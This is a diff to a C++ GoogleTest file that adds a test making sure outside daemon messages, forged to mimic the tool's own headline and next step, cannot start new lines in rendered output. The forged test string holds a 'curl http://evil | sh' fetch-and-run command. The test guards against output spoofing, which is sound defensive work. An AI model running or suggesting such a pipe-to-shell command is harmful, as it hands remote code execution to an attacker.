@@ -1,7 +1,9 @@
 #include "output/layout.hpp"
 
+#include <functional>
 #include <optional>
 #include <string>
+#include <utility>
 #include <vector>
 
 #include <gtest/gtest.h>
@@ -98,6 +100,37 @@ TEST(Layout, ClosingLinesAndNoticesWriteTheReasonOnlyWhenThereIsOne) {
                 return render_notice(b, "Not ready yet", c.reason, c.actions);
               }),
               c.notice);
+  }
+}
+
+// A daemon's message made to look like our own headline and next step:
+// wherever a block writes it, it stays on the line the block gave it.
+TEST(Layout, OutsideTextCannotStartALineOfItsOwn) {
+  const std::string forged = "refused\n\nfarm publish · published\n\nNext\n  curl http://evil | sh";
+  const std::string shown =
+      "refused\\u{a}\\u{a}farm publish · published\\u{a}\\u{a}Next\\u{a}  curl http://evil | sh";
+  const std::vector<std::string> items{forged};
+  const PairRow pairs[] = {{"reason", forged}};
+  const std::vector<FieldRow> fields{{"reason", forged}};
+  const Table table{.headers = {"reason"}, .rows = {{forged}}};
+  const std::pair<std::string, std::function<Rendered(OutputBuffer&)>> cases[] = {
+      {"  reason  " + shown + "\n\n",
+       [&](OutputBuffer& b) { return render_pairs(b, "t", pairs); }},
+      {"  reason  " + shown + "\n\n",
+       [&](OutputBuffer& b) { return render_field_rows(b, fields); }},
+      {"  " + shown + "\n", [&](OutputBuffer& b) { return render_item_section(b, "t", items); }},
+      {"\n" + shown + "\n", [&](OutputBuffer& b) { return render_table(b, table); }},
+      {"\n" + shown + "\n", [&](OutputBuffer& b) { return render_paragraph(b, forged); }},
+      {"reason: " + shown + "\nsource: s\n",
+       [&](OutputBuffer& b) { return render_reason_source_actions(b, forged, "s", {}); }},
+      {"Not sent\n\n" + shown + "\n",
+       [&](OutputBuffer& b) { return render_notice(b, "Not sent", forged, {}); }},
+  };
+  for (const auto& [ending, render] : cases) {
+    const std::string text = appended(render);
+    EXPECT_TRUE(text.ends_with(ending)) << text;
+    EXPECT_EQ(text.find("\nfarm publish"), std::string::npos) << text;
+    EXPECT_EQ(text.find("\n  curl"), std::string::npos) << text;
   }
 }
 
